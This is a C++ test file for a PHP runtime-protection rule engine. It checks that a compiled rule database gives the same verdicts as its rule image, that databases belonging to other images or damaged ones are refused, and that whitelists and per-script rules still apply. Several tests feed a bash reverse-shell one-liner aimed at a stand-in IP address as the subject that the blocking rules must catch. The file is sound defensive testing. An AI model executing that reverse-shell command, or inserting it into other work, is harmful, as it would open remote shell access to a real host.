// The database bound to an image, end to end: the real make-database (which
// runs mkbin's build) on the bundled example rules and on generated rule
// sets, then a worker judging the same calls with the image alone and with
// the image and its database. Every call must get the same verdict, the same
// action and the same subject mark either way; a database that belongs to
// another image must not be used, and says why.
#include <sys/stat.h>
#include <sys/wait.h>
#include <utime.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "dumper/image.h"
#include "layout/global_data.h"
#include "layout/rule.h"
#include "make-database/bound_compile.h"
#include "make-storage/commands.h"
#include "runtime/database/bound_layout.h"
#include "runtime/include/ovra_ext.h"
#include "runtime/storage/region_root.h"
#include "support/checks_inputs.h"
#include "support/db_gen.h"
#include "support/options_dir.h"
#include "support/scratch.h"

namespace {

namespace fs = std::filesystem;

// ---- making the files ------------------------------------------------------------------

struct ToolRun {
  int status;
  std::string out, err;
};

ToolRun make_database_in(const std::string& dir) {
  const std::string out = dir + "/.out", err = dir + "/.err";
  const std::string cmd = "cd '" + dir + "' && '" MAKE_DATABASE "' >'" + out + "' 2>'" + err + "'";
  const int rc = std::system(cmd.c_str());
  ToolRun r{WIFEXITED(rc) ? WEXITSTATUS(rc) : -1, test_support::read_text(out), test_support::read_text(err)};
  fs::remove(out);
  fs::remove(err);
  return r;
}

std::string examples_copy(const test_support::TempDir& dir) {
  fs::copy(fs::path(OVRA_SOURCE_DIR) / "examples/rules", dir.path(), fs::copy_options::recursive);
  return dir.path().string();
}

void set_mtime(const std::string& path, time_t t) {
  struct utimbuf times{t, t};
  ASSERT_EQ(::utime(path.c_str(), &times), 0) << path;
}

// ---- judging ---------------------------------------------------------------------------

struct Call {
  std::string function;
  std::string subject;
  std::string script;  // "" none
};

struct Outcome {
  CheckResult r{};
  std::string description;  // the texts, since the two loads map them elsewhere
  std::string recognizer_name;
  int rule_action = 0;  // the matched rule's action code
  int host_action = 0;  // what ovra_result_action() leaves of it
  std::string subject_after;
  CheckResult rinit{};

  bool operator==(const Outcome& o) const {
    return r.detected == o.r.detected && r.recognizer == o.r.recognizer && r.rule_id == o.r.rule_id &&
           r.reserved == o.r.reserved && r.block_mode == o.r.block_mode && description == o.description &&
           recognizer_name == o.recognizer_name && rule_action == o.rule_action && host_action == o.host_action &&
           subject_after == o.subject_after && rinit.detected == o.rinit.detected &&
           rinit.rule_id == o.rinit.rule_id && rinit.recognizer == o.rinit.recognizer &&
           rinit.block_mode == o.rinit.block_mode;
  }
};

std::string show(const Outcome& o) {
  std::ostringstream s;
  s << "detected " << o.r.detected << " recognizer " << o.r.recognizer << " rule " << o.r.rule_id << " block "
    << o.r.block_mode << " action " << o.rule_action << "/" << o.host_action << " desc '" << o.description
    << "' subject '" << o.subject_after.substr(0, 40) << "' rinit rule " << o.rinit.rule_id;
  return s.str();
}

std::string text(const char* p) { return p != nullptr ? p : "(null)"; }

// The hooked functions of the loaded image, and one it does not hook.
std::vector<std::string> hooked_functions() {
  static std::vector<std::string>* names;
  std::vector<std::string> out;
  names = &out;
  ovra_func_foreach([](const char* name, const void*, int, int, const OvraDbRuleSet*) { names->push_back(name); });
  out.push_back("strlen");
  return out;
}

struct Judged {
  int32_t copy_status = -1;
  int32_t db_status = -1;
  std::vector<Outcome> outcomes;
};

// Loads what the options directory holds and judges every call, in logger
// mode too when `logger` is set.
Judged judge(const std::vector<Call>& calls, bool logger) {
  Judged j;
  j.copy_status = ovra_make_global_copy(nullptr);
  j.db_status = ovra_pd_database_status();
  if (j.copy_status != OVRA_COPY_OK) return j;
  ovra_reset_logger_rce();
  if (logger) ovra_set_logger_rce();
  for (const Call& c : calls) {
    ovra_set_cur_php_fname(c.script.empty() ? nullptr : c.script.c_str(), nullptr, 1);
    checks_testing::set_args({c.subject});
    Outcome o;
    std::string subject = c.subject;
    ovra_check_chain(nullptr, &o.r, 0, c.function.c_str(), subject.data(), subject.size(), 0, 0);
    o.description = text(o.r.description);
    o.recognizer_name = text(o.r.recognizer_name);
    o.rule_action = ovra_rule_action(o.r.rule_id);
    o.host_action = ovra_result_action(&o.r, o.rule_action);
    o.subject_after = subject;
    ovra_check_chain_rinit(&o.rinit, 0, 0, 0, c.script.c_str());
    j.outcomes.push_back(o);
  }
  ovra_reset_logger_rce();
  ovra_set_cur_php_fname(nullptr, nullptr, 1);
  ovra_free_func_params_new();
  ovra_free_global_copy();
  return j;
}

// The calls of every subject against every hooked function from each script.
std::vector<Call> calls_for(const std::vector<std::string>& subjects, const std::vector<std::string>& scripts) {
  std::vector<std::string> functions;
  if (ovra_make_global_copy(nullptr) == OVRA_COPY_OK) functions = hooked_functions();
  ovra_free_global_copy();
  std::vector<Call> calls;
  for (const std::string& f : functions) {
    for (const std::string& s : subjects) {
      for (const std::string& script : scripts) calls.push_back({f, s, script});
    }
  }
  return calls;
}

// Installs `dir`'s image (and its database when `with_database`) in the
// options directory.
void install(const test_support::OptionsDir& opts, const std::string& dir, bool with_database) {
  fs::copy_file(dir + "/.rules", opts.path(".rules"), fs::copy_options::overwrite_existing);
  fs::remove(opts.path(".rules.v2"));
  if (with_database) fs::copy_file(dir + "/.rules.v2", opts.path(".rules.v2"));
}

struct Differential {
  size_t calls = 0;
  size_t differences = 0;
  std::set<int32_t> verdict_rules;  // rule ids that decided some call
};

// Judges `calls` with the image alone and with its database; reports every
// call whose outcome differs (as a test failure when `expect_same`).
Differential compare(const test_support::OptionsDir& opts, const std::string& dir, const std::vector<Call>& calls,
                     bool expect_same) {
  Differential d;
  for (bool logger : {false, true}) {
    install(opts, dir, false);
    const Judged alone = judge(calls, logger);
    install(opts, dir, true);
    const Judged bound = judge(calls, logger);
    EXPECT_EQ(alone.copy_status, OVRA_COPY_OK);
    EXPECT_EQ(bound.copy_status, OVRA_COPY_OK);
    EXPECT_EQ(bound.db_status, OVRA_DB_BOUND);
    EXPECT_EQ(alone.outcomes.size(), calls.size());
    if (alone.outcomes.size() != calls.size() || bound.outcomes.size() != calls.size()) return d;
    for (size_t i = 0; i < calls.size(); ++i) {
      ++d.calls;
      if (alone.outcomes[i].r.detected != 0) d.verdict_rules.insert(alone.outcomes[i].r.rule_id);
      if (alone.outcomes[i] == bound.outcomes[i]) continue;
      ++d.differences;
      if (expect_same && d.differences <= 10) {
        ADD_FAILURE() << (logger ? "logger mode: " : "") << calls[i].function << "('"
                      << calls[i].subject.substr(0, 60) << "') from '" << calls[i].script
                      << "'\n  image alone: " << show(alone.outcomes[i])
                      << "\n  with its database: " << show(bound.outcomes[i]);
      }
    }
  }
  return d;
}

// The samples of "rules.yaml" (check_right, check_wrong, fp_rules' too).
std::vector<std::string> samples_of(const std::string& yaml_path) {
  std::vector<std::string> out;
  std::ifstream in(yaml_path);
  for (std::string line; std::getline(in, line);) {
    for (const char* key : {"check_right: '", "check_wrong: '"}) {
      const size_t at = line.find(key);
      if (at == std::string::npos) continue;
      const size_t from = at + std::strlen(key);
      const size_t to = line.rfind('\'');
      if (to > from) out.push_back(line.substr(from, to - from));
    }
  }
  return out;
}

const std::vector<std::string> kScripts = {
    "", "/var/www/site/index.php", "/var/www/site/wp-content/uploads/x.php", "/var/www/site/wp-admin/a.php",
    "/var/www/site/wp-includes/load.php", "/var/www/site/wp-login.php", "/var/www/site/xmlrpc.php",
    "/var/www/site/wp-admin/admin-ajax.php"};

void put_u32(std::string* out, uint32_t v) { out->append(reinterpret_cast<const char*>(&v), 4); }

// A version 4 rules whitelist: per script, the rule ids that must not fire there.
std::string whitelist_v4(const std::vector<std::pair<std::string, std::vector<uint32_t>>>& entries) {
  std::string out;
  put_u32(&out, 4);
  for (const auto& [key, ids] : entries) {
    const uint16_t n = static_cast<uint16_t>(key.size() + 1);
    out.append(reinterpret_cast<const char*>(&n), 2);
    out += key;
    out.push_back('\0');
    out.push_back(static_cast<char>(ids.size()));
    for (uint32_t id : ids) put_u32(&out, id);
  }
  return out;
}

// Beside the image: the per-script rule files of the sources in `dir` (as
// mksbins writes them), a rules whitelist and a malware directory that marks
// one upload.
void install_extras(const test_support::OptionsDir& opts, const std::string& dir) {
  const fs::path scripts = opts.path("phptarvosy.compiled.rules");
  fs::create_directories(scripts);
  const fs::path cwd = fs::current_path();
  fs::current_path(scripts);
  ASSERT_EQ(mk_host_binfiles((dir + "/rules.yaml").c_str()), 0);
  fs::current_path(cwd);
  std::ofstream(opts.path("rules_whitelist"), std::ios::binary)
      << whitelist_v4({{"/var/www/site/index.php", {1001, 1002}}, {"/var/www/site/wp-admin/a.php", {}}});
  fs::create_directories(opts.path("malware"));
  char name[65];
  ovra_get_sha256("/var/www/site/wp-content/uploads/x.php", name);
  std::ofstream(opts.path("malware/") + name) << "";
  // The library keeps the pointer, not the text.
  static std::string malware;
  malware = opts.path("malware");
  ovra_set_malware_directory_config(malware.c_str());
}

// Subjects from the samples, each also behind padding and upper-cased, plus
// ordinary text and empty input.
std::vector<std::string> subjects_from(const std::vector<std::string>& samples) {
  std::vector<std::string> out = {"", "hello world", "index.php", std::string(3000, ' ') + "x"};
  for (const std::string& s : samples) {
    out.push_back(s);
    out.push_back(std::string(700, ' ') + s);
    std::string up = s;
    for (char& c : up) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    out.push_back(up);
  }
  return out;
}

// ---- the example rules ------------------------------------------------------------------

class BoundExamples : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    dir_ = new test_support::TempDir("bound-examples");
    examples_copy(*dir_);
    run_ = new ToolRun(make_database_in(dir_->path().string()));
  }
  static void TearDownTestSuite() {
    delete run_;
    delete dir_;
  }
  static test_support::TempDir* dir_;
  static ToolRun* run_;
};
test_support::TempDir* BoundExamples::dir_;
ToolRun* BoundExamples::run_;

TEST_F(BoundExamples, TheToolCarriesEveryRuleAndNamesThePrefilteredOnes) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  // Every rule of the sources is in the image and named by the database.
  const std::string yaml = test_support::read_text((dir_->path() / "rules.yaml").string());
  size_t rules = 0;
  for (size_t at = 0; (at = yaml.find("\n  - rule:\n", at)) != std::string::npos; ++at) ++rules;
  ASSERT_GT(rules, 30u);
  EXPECT_NE(run_->out.find("[0455] Database written for the image .rules: " + std::to_string(rules) + " rules"),
            std::string::npos)
      << run_->out;
  // Rule 1006 has a back-reference, which Hyperscan can only prefilter.
  EXPECT_NE(run_->err.find("[0450] Rule 1006 is matched through a prefilter"), std::string::npos) << run_->err;
  EXPECT_EQ(run_->err.find("[0451]"), std::string::npos) << run_->err;
  for (const char* name : {".rules", ".rules.v2"}) {
    struct stat st;
    ASSERT_EQ(::stat((dir_->path() / name).c_str(), &st), 0) << name;
    EXPECT_EQ(st.st_mode & 0777, 0644u) << name;
  }
  EXPECT_FALSE(fs::exists(dir_->path() / ".rules.v2.tmp"));
  EXPECT_FALSE(fs::exists(dir_->path() / ".rules.raw"));
}

TEST_F(BoundExamples, EveryCallGetsTheImagesVerdict) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  test_support::OptionsDir opts;
  opts.make_lock_file();
  install(opts, dir_->path().string(), false);
  install_extras(opts, dir_->path().string());
  std::vector<std::string> subjects = subjects_from(samples_of((dir_->path() / "rules.yaml").string()));
  subjects.push_back("/var/www/site/wp-content/uploads/x.php");  // the marked upload as an argument
  const std::vector<Call> calls = calls_for(subjects, kScripts);
  ASSERT_GT(calls.size(), 1000u);
  const Differential d = compare(opts, dir_->path().string(), calls, true);
  ovra_set_malware_directory_config(nullptr);
  EXPECT_EQ(d.differences, 0u);
  EXPECT_EQ(d.verdict_rules.count(5001), 1u);  // the per-script rules took part
  // The corpus is one where rules decide: most of the rule set gives a verdict.
  EXPECT_GE(d.verdict_rules.size(), 20u);
}

// The whitelist and the per-script rules installed beside the image take part
// with the database as without it.
TEST_F(BoundExamples, WhitelistAndScriptRulesApplyWithTheDatabase) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  test_support::OptionsDir opts;
  opts.make_lock_file();
  install(opts, dir_->path().string(), true);
  install_extras(opts, dir_->path().string());
  ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
  ASSERT_EQ(ovra_pd_database_status(), OVRA_DB_BOUND);
  struct Case {
    const char* script;
    const char* function;
    const char* subject;
    int32_t rule;
  } cases[] = {
      {"/var/www/site/wp-admin/a.php", "system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", 1001},
      {"/var/www/site/index.php", "system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", 0},  // whitelisted
      {"/var/www/site/wp-login.php", "system", "id", 5001},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(c.script) + " " + c.subject);
    ovra_set_cur_php_fname(c.script, nullptr, 1);
    checks_testing::set_args({c.subject});
    std::string subject = c.subject;
    CheckResult r;
    ovra_check_chain(nullptr, &r, 0, c.function, subject.data(), subject.size(), 0, 0);
    EXPECT_EQ(r.rule_id, c.rule);
  }
  ovra_set_cur_php_fname(nullptr, nullptr, 1);
  ovra_free_func_params_new();
  ovra_set_malware_directory_config(nullptr);
  ovra_free_global_copy();
}

// The differential is only worth something if it sees a rule go missing: a
// database whose expression for one rule can never hit must show up.
TEST_F(BoundExamples, ADroppedRuleIsSeen) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  const std::string dir = dir_->path().string();
  void* image = brp_restore_dump((dir + "/.rules").c_str(), kImageKey);
  ASSERT_NE(image, nullptr);
  auto* root = static_cast<GlobalData*>(image_root(image));
  std::string head(bound_layout::kImageHeaderSize, '\0');
  std::ifstream(dir + "/.rules", std::ios::binary).read(head.data(), static_cast<std::streamsize>(head.size()));
  uint64_t length;
  uint32_t crc;
  std::memcpy(&length, head.data() + bound_layout::kImageLengthAt, sizeof length);
  std::memcpy(&crc, head.data() + bound_layout::kImageCrcAt, sizeof crc);

  test_support::TempDir dropped("bound-dropped");
  fs::copy_file(dir + "/.rules", dropped.path() / ".rules");
  static char never[] = "^qq-never-q";
  struct Case {
    int64_t id;
    const char* what;
  } cases[] = {{1001, "a BLOCK rule of the command functions"}, {1003, "a KILL rule"}};
  test_support::OptionsDir opts;
  opts.make_lock_file();
  install(opts, dir, false);
  const std::vector<Call> calls =
      calls_for(subjects_from(samples_of((dir_->path() / "rules.yaml").string())), {"/var/www/site/index.php"});
  ASSERT_GT(calls.size(), 100u);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Rule* rule = nullptr;
    for (Rule* r = root->rules; r != nullptr; r = r->next) {
      if (r->id == c.id) rule = r;
    }
    ASSERT_NE(rule, nullptr);
    char* kept = rule->pattern;
    rule->pattern = never;
    const BoundBytes db = write_bound_database(root, length, crc);
    rule->pattern = kept;
    ASSERT_TRUE(db.error.empty()) << db.error;
    std::ofstream(dropped.path() / ".rules.v2", std::ios::binary | std::ios::trunc) << db.bytes;
    const Differential d = compare(opts, dropped.path().string(), calls, false);
    EXPECT_GT(d.differences, 0u);
  }
  std::free(image);
}

// ---- databases of other images ----------------------------------------------------------

TEST_F(BoundExamples, ADatabaseOfAnotherImageIsNotUsed) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  const std::string dir = dir_->path().string();
  // The same sources less rule 1001: another image, and its database.
  test_support::TempDir other("bound-other");
  examples_copy(other);
  {
    std::string yaml = test_support::read_text((other.path() / "rules.yaml").string());
    const size_t at = yaml.find("  - rule:\n      id: 1001\n");
    ASSERT_NE(at, std::string::npos);
    const size_t end = yaml.find("  - rule:\n", at + 1);
    yaml.erase(at, end - at);
    std::ofstream(other.path() / "rules.yaml", std::ios::trunc) << yaml;
  }
  ASSERT_EQ(make_database_in(other.path().string()).status, 0);

  test_support::OptionsDir opts;
  opts.make_lock_file();
  const std::string payload = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
  struct Case {
    const char* what;
    std::string image_dir, db_dir;
    bool db_older;
    int32_t status;
    int32_t rule;  // verdict on the reverse shell: the installed image's
  } cases[] = {
      {"a newer image beside its old database", other.path().string(), dir, true, OVRA_DB_STALE, 0},
      {"a database from other sources, newer", other.path().string(), dir, false, OVRA_DB_OTHER_IMAGE, 0},
      {"an old image beside a newer database of other sources", dir, other.path().string(), false,
       OVRA_DB_OTHER_IMAGE, 1001},
      {"its own database", dir, dir, false, OVRA_DB_BOUND, 1001},
  };
  // Each case by a first load, and by a reload over a copy of the first case's
  // files in force.
  for (bool reload : {false, true}) {
    for (const Case& c : cases) {
      SCOPED_TRACE(std::string(c.what) + (reload ? ", by a reload" : ""));
      if (reload) {
        fs::copy_file(dir + "/.rules", opts.path(".rules"), fs::copy_options::overwrite_existing);
        fs::copy_file(dir + "/.rules.v2", opts.path(".rules.v2"), fs::copy_options::overwrite_existing);
        set_mtime(opts.path(".rules"), ::time(nullptr) - 300);
        set_mtime(opts.path(".rules.v2"), ::time(nullptr) - 300);
        ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
        ASSERT_EQ(ovra_pd_database_status(), OVRA_DB_BOUND);
      }
      fs::copy_file(c.image_dir + "/.rules", opts.path(".rules"), fs::copy_options::overwrite_existing);
      fs::copy_file(c.db_dir + "/.rules.v2", opts.path(".rules.v2"), fs::copy_options::overwrite_existing);
      const time_t now = ::time(nullptr);
      set_mtime(opts.path(".rules"), c.db_older ? now : now - 100);
      set_mtime(opts.path(".rules.v2"), c.db_older ? now - 100 : now);
      ASSERT_EQ(reload ? ovra_reload_global_copy(nullptr) : ovra_make_global_copy(nullptr), OVRA_COPY_OK);
      EXPECT_EQ(ovra_pd_database_status(), c.status);
      EXPECT_EQ(ovra_get_database_version(), 0);  // the image decides
      std::string subject = payload;
      CheckResult r;
      ovra_check_chain(nullptr, &r, 0, "system", subject.data(), subject.size(), 0, 0);
      EXPECT_EQ(r.rule_id, c.rule);
      ovra_free_global_copy();
    }
  }
}

// The index is checked when a worker maps the file; a function's Hyperscan
// database the first time a call of that function is judged. Either way a
// damaged part is never used and the image's verdict stands.
TEST_F(BoundExamples, ADamagedDatabaseIsRefusedAndTheImageDecides) {
  ASSERT_EQ(run_->status, 0) << run_->err;
  const std::string dir = dir_->path().string();
  const std::string bytes = test_support::read_text(dir + "/.rules.v2");
  bound_layout::BoundHeader h;
  std::memcpy(&h, bytes.data(), sizeof h);
  uint64_t system_db = 0, system_size = 0, system_always = 0;
  for (uint32_t i = 0; i < h.function_count; ++i) {
    bound_layout::BoundFunction f;
    std::memcpy(&f, bytes.data() + h.functions + uint64_t{i} * sizeof f, sizeof f);
    if (std::strcmp(bytes.data() + f.name, "system") == 0) {
      system_db = f.database;
      system_size = f.database_size;
      system_always = f.always;
    }
  }
  ASSERT_NE(system_db, 0u);
  test_support::OptionsDir opts;
  opts.make_lock_file();
  fs::copy_file(dir + "/.rules", opts.path(".rules"));
  struct Case {
    const char* what;
    uint64_t at;
    int32_t status;
  } cases[] = {{"in the header", 40, OVRA_DB_BAD_HEADER},
               {"in the function table", h.functions + 9, OVRA_DB_BAD_HEADER},
               {"in the last byte of the index", h.index_size - 1, OVRA_DB_BAD_HEADER},
               {"in the Hyperscan database of system", system_db + system_size / 2, OVRA_DB_BOUND},
               {"in its Hyperscan header", system_db + 8, OVRA_DB_BOUND},
               {"in the bit set of system's rules evaluated always", system_always + 1, OVRA_DB_BOUND}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    std::string damaged = bytes;
    damaged[c.at] = static_cast<char>(damaged[c.at] ^ 0x5A);
    std::ofstream(opts.path(".rules.v2"), std::ios::binary | std::ios::trunc) << damaged;
    ASSERT_EQ(ovra_make_global_copy(nullptr), OVRA_COPY_OK);
    EXPECT_EQ(ovra_pd_database_status(), c.status);
    for (int call = 0; call < 2; ++call) {  // the first call checks the database, the second finds it refused
      std::string subject = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
      CheckResult r;
      ovra_check_chain(nullptr, &r, 0, "system", subject.data(), subject.size(), 0, 0);
      EXPECT_EQ(r.rule_id, 1001);
    }
    ovra_free_global_copy();
  }
}

// ---- generated rule sets ------------------------------------------------------------------

TEST(BoundGenerated, EveryCallGetsTheImagesVerdict) {
  struct Case {
    const char* what;
    db_testing::GenOptions options;
  };
  std::vector<Case> cases;
  for (int fp : {0, 1, 2}) {
    db_testing::GenOptions o;
    o.rules = 120;
    o.seed = 7 + fp;
    o.fp_lists = fp;
    o.unsupported_percent = 25;  // mail rules
    o.funcname_percent = 60;
    cases.push_back({fp == 0 ? "no false-positive lists" : fp == 1 ? "lists that excuse" : "file names only", o});
  }
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    test_support::TempDir dir("bound-gen");
    std::ofstream(dir.path() / "rules.yaml") << db_testing::generated_rules_yaml(c.options);
    const ToolRun run = make_database_in(dir.path().string());
    ASSERT_EQ(run.status, 0) << run.err;
    std::vector<std::string> samples = {"abc", "prefix x", "tk1", "Allow", "x y", "A", "Z"};
    for (int i = 0; i < c.options.rules; ++i) {
      const std::string tok = db_testing::gen_token(i);
      for (const std::string& s : {tok, tok + " (", "ab" + tok + "12", "alt" + std::to_string(i), "q" + tok,
                                   std::string(1, static_cast<char>('A' + i % 26)) + tok}) {
        samples.push_back(s);
      }
    }
    test_support::OptionsDir opts;
    opts.make_lock_file();
    install(opts, dir.path().string(), false);
    const std::vector<Call> calls = calls_for(samples, {"", "/var/www/site/index.php", "/var/www/other.php"});
    ASSERT_GT(calls.size(), 1000u);
    const Differential d = compare(opts, dir.path().string(), calls, true);
    EXPECT_EQ(d.differences, 0u);
    EXPECT_GE(d.verdict_rules.size(), 40u);
  }
}

// mkbin's refusals are make-database's: nothing is installed.
TEST(BoundProgram, RefusesWhatMkbinRefuses) {
  struct Case {
    const char* what;
    std::string yaml;
  } cases[] = {
      {"empty rules.yaml", ""},
      {"one-byte rules.yaml", "\n"},
      {"a check_wrong sample that matches",
       "signs: 1\npreffix:\n  - e: [system]\n  - u: [include]\n  - f: [fopen]\nrules_group:\n  - group:\n"
       "      group_id: 1\n      group_name: g\n      app_name_id: 0\n      enabled: yes\nrules:\n  - rule:\n"
       "      id: 1\n      detection: 'r:[\\s\\S]*?abc'\n      check_right: 'abc'\n      check_wrong: 'xabc'\n"
       "      level: 1\n      group_id: 1\n      action: BLOCK\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    test_support::TempDir dir("bound-refused");
    std::ofstream(dir.path() / "rules.yaml") << c.yaml;
    const ToolRun run = make_database_in(dir.path().string());
    EXPECT_NE(run.status, 0) << run.out;
    EXPECT_EQ(run.err.rfind("[0", 0), 0u) << run.err;  // a numbered message
    EXPECT_FALSE(fs::exists(dir.path() / ".rules.v2"));
    EXPECT_FALSE(fs::exists(dir.path() / ".rules.v2.tmp"));
  }
}

}  // namespace
